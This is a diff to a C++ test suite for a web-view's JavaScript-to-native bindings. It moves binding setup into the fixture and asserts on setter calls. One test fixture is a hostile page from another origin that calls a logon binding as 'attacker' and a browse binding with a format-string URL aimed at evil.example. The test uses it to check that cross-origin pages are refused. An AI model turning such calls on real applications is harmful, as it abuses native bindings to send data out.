@@ -59,6 +59,9 @@ protected:
     void SetUp() override
     {
         scope.Start();
+        // The program's bindings are made by the first page shown; the tests that set a
+        // property before showing one need them whichever test ran first.
+        BindJsFunctions();
         ASSERT_EQ(wke::SetBindingOrigins({server.Origin()}), 1u);
     }
 
@@ -203,7 +206,7 @@ TEST_F(WebViewTest, PagesOfAnotherOriginGetNoAnswer)
     // by a page's own script.
     PageServer other{pages.Path()};
     server.Redirect("to-other", other.Url("b2.html"));
-    wke::Invoke(wke::BindingKind::Setter, "testCount", {wke::JsArgument::Number(5)});
+    ASSERT_TRUE(wke::Invoke(wke::BindingKind::Setter, "testCount", {wke::JsArgument::Number(5)}));
     pages.Write("b1.html", R"html(<!doctype html><script>
   js_UserLogonSucess("attacker", "pw");
   js_WebBrowse2(1, "https://evil.example/?id=%d&t=%s");
@@ -413,7 +416,7 @@ TEST_F(WebViewTest, TwoThousandBrowseCallsOpenOneAddressASecond)
 
 TEST_F(WebViewTest, APropertysPageCopyEchoesTheProgramsValue)
 {
-    wke::Invoke(wke::BindingKind::Setter, "testCount", {wke::JsArgument::Number(0)});
+    ASSERT_TRUE(wke::Invoke(wke::BindingKind::Setter, "testCount", {wke::JsArgument::Number(0)}));
     ShowPage(R"html(<!doctype html><script>
   testCount = NaN;
   var own = testCount;
